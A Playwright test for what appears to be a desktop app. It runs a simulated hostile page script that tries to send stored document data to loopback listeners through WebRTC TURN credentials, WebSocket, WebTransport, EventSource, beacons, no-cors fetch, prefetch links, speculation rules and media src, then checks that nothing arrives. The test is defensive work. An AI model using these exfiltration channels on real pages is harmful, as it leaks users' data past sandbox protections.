// A hostile page script tries every way out of the window towards listeners on the loopback
// address, carrying document data; none of it may arrive.
import { createSocket } from 'node:dgram';
import { createServer, type Socket } from 'node:net';
import { expect, test } from '@playwright/test';
import { startApp } from '../test-support/app-harness.ts';

test('the page reaches nothing outside, WebRTC included', async () => {
  // Both listeners write here, and the test passes only if the list is still empty at the end.
  const received: string[] = [];
  const udp = createSocket('udp4');
  udp.on('message', (message) => received.push(`udp ${message.length} bytes`));
  // Port 0 lets the system pick a free port, so parallel runs do not collide. The real number is
  // read once the socket is bound.
  await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
  const sockets = new Set<Socket>();
  const tcp = createServer((socket) => {
    sockets.add(socket);
    received.push('tcp connection');
    // Without a listener, an error event on a socket, such as a reset connection, would end the
    // test process.
    socket.on('error', () => {});
  });
  await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
  const udpPort = udp.address().port;
  const tcpPort = (tcp.address() as { port: number }).port;

  const app = await startApp();
  try {
    // The function is serialised and run in the page, where the test's variables do not exist, so
    // the ports are passed in as an argument.
    const outcome = await app.page.evaluate(async ({ udpPort, tcpPort }) => {
      const stored = await window.portfolio!.load();
      // Real document data, so that the attempts carry something that would matter if it left.
      const secret = `${stored.updatedAt}|${await window.portfolio!.dataPath()}`;
      const target = `127.0.0.1:${tcpPort}`;
      const tried: Record<string, string> = {};
      // Stores a result or the error text under the attempt's name. A throw therefore does not
      // stop the attempts that follow.
      const attempt = async (name: string, run: () => Promise<string> | string) => {
        try { tried[name] = await run(); } catch (error) { tried[name] = `error: ${(error as Error).message}`; }
      };
      // Takes the constructor as a parameter so that the same steps can run with the one from a
      // frame.
      const gather = async (Peer: typeof RTCPeerConnection) => {
        const peer = new Peer({ iceServers: [
          { urls: `turn:127.0.0.1:${udpPort}`, username: secret, credential: secret },
          { urls: `turn:127.0.0.1:${tcpPort}?transport=tcp`, username: secret, credential: secret },
          { urls: `stun:127.0.0.1:${udpPort}` },
        ] });
        const candidates: string[] = [];
        peer.onicecandidate = (event) => { if (event.candidate) candidates.push(event.candidate.candidate); };
        // An offer without media or a channel gives ICE nothing to gather for. The channel makes
        // gathering start once the local description is set.
        peer.createDataChannel(secret);
        await peer.setLocalDescription(await peer.createOffer());
        await new Promise((resolve) => setTimeout(resolve, 2500));
        peer.close();
        return `${candidates.length} candidates`;
      };
      await attempt('webrtc', () => gather(RTCPeerConnection));
      // A new frame brings its own RTCPeerConnection, so a block applied just to the main window's
      // constructor would not cover it.
      await attempt('webrtc from a frame', () => {
        const frame = document.createElement('iframe');
        document.body.append(frame);
        return gather((frame.contentWindow as unknown as { RTCPeerConnection: typeof RTCPeerConnection }).RTCPeerConnection);
      });
      await attempt('websocket', () => new Promise((resolve) => {
        const socket = new WebSocket(`ws://${target}/?d=${encodeURIComponent(secret)}`);
        socket.onerror = () => resolve('failed');
        socket.onopen = () => resolve('open');
      }));
      await attempt('webtransport', async () => {
        const transport = new (globalThis as unknown as { WebTransport: new (url: string) => { ready: Promise<void> } })
          .WebTransport(`https://${target}/`);
        await transport.ready;
        return 'ready';
      });
      await attempt('eventsource', () => new Promise((resolve) => {
        const source = new EventSource(`http://${target}/?d=${encodeURIComponent(secret)}`);
        // An EventSource reconnects by itself after some errors, so it is closed before the
        // attempt ends.
        source.onerror = () => { source.close(); resolve('failed'); };
      }));
      // sendBeacon returns whether the request was queued, not whether it arrived; the listener
      // decides that.
      await attempt('beacon', () => String(navigator.sendBeacon(`http://${target}/beacon`, secret)));
      // In no-cors mode a plain text POST goes out without a preflight, so a missing CORS header
      // would not hold it back.
      await attempt('fetch', async () => { await fetch(`http://${target}/`, { method: 'POST', body: secret, mode: 'no-cors' }); return 'sent'; });
      for (const rel of ['preconnect', 'dns-prefetch', 'prefetch', 'preload', 'prerender', 'stylesheet', 'icon']) {
        await attempt(`link ${rel}`, () => {
          const link = document.createElement('link');
          link.rel = rel;
          link.href = `http://${target}/${rel}?d=${encodeURIComponent(secret)}`;
          // A preload link without a valid "as" value is ignored by the browser and would test
          // nothing.
          if (rel === 'preload') link.as = 'image';
          document.head.append(link);
          return 'added';
        });
      }
      await attempt('speculation rules', () => {
        const rules = document.createElement('script');
        rules.type = 'speculationrules';
        rules.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: [`http://${target}/speculation`] }] });
        document.head.append(rules);
        return 'added';
      });
      for (const tag of ['img', 'video', 'audio'] as const) {
        await attempt(tag, () => new Promise((resolve) => {
          const element = document.createElement(tag);
          element.onerror = () => resolve('failed');
          element.setAttribute('src', `http://${target}/${tag}?d=${encodeURIComponent(secret)}`);
          document.body.append(element);
          // Settles the attempt when no error event comes; the first resolve wins and later ones
          // have no effect.
          setTimeout(() => resolve('no answer'), 1500);
        }));
      }
      // Links and speculation rules report "added" at once, so their requests need time before the
      // page is done.
      await new Promise((resolve) => setTimeout(resolve, 1500));
      return tried;
    }, { udpPort, tcpPort });
    // Give late packets time to arrive.
    await new Promise((resolve) => setTimeout(resolve, 1000));
    expect(received).toEqual([]);
    // A missing constructor would give an "error:" text here, so this demands that WebRTC runs and
    // yields no candidate.
    expect(outcome.webrtc).toBe('0 candidates');
    expect(outcome['webrtc from a frame']).toBe('0 candidates');
  } finally {
    await app.stop();
    // tcp.close() just stops new connections, and the server ends only when the open ones are
    // gone.
    for (const socket of sockets) socket.destroy();
    udp.close();
    tcp.close();
  }
});
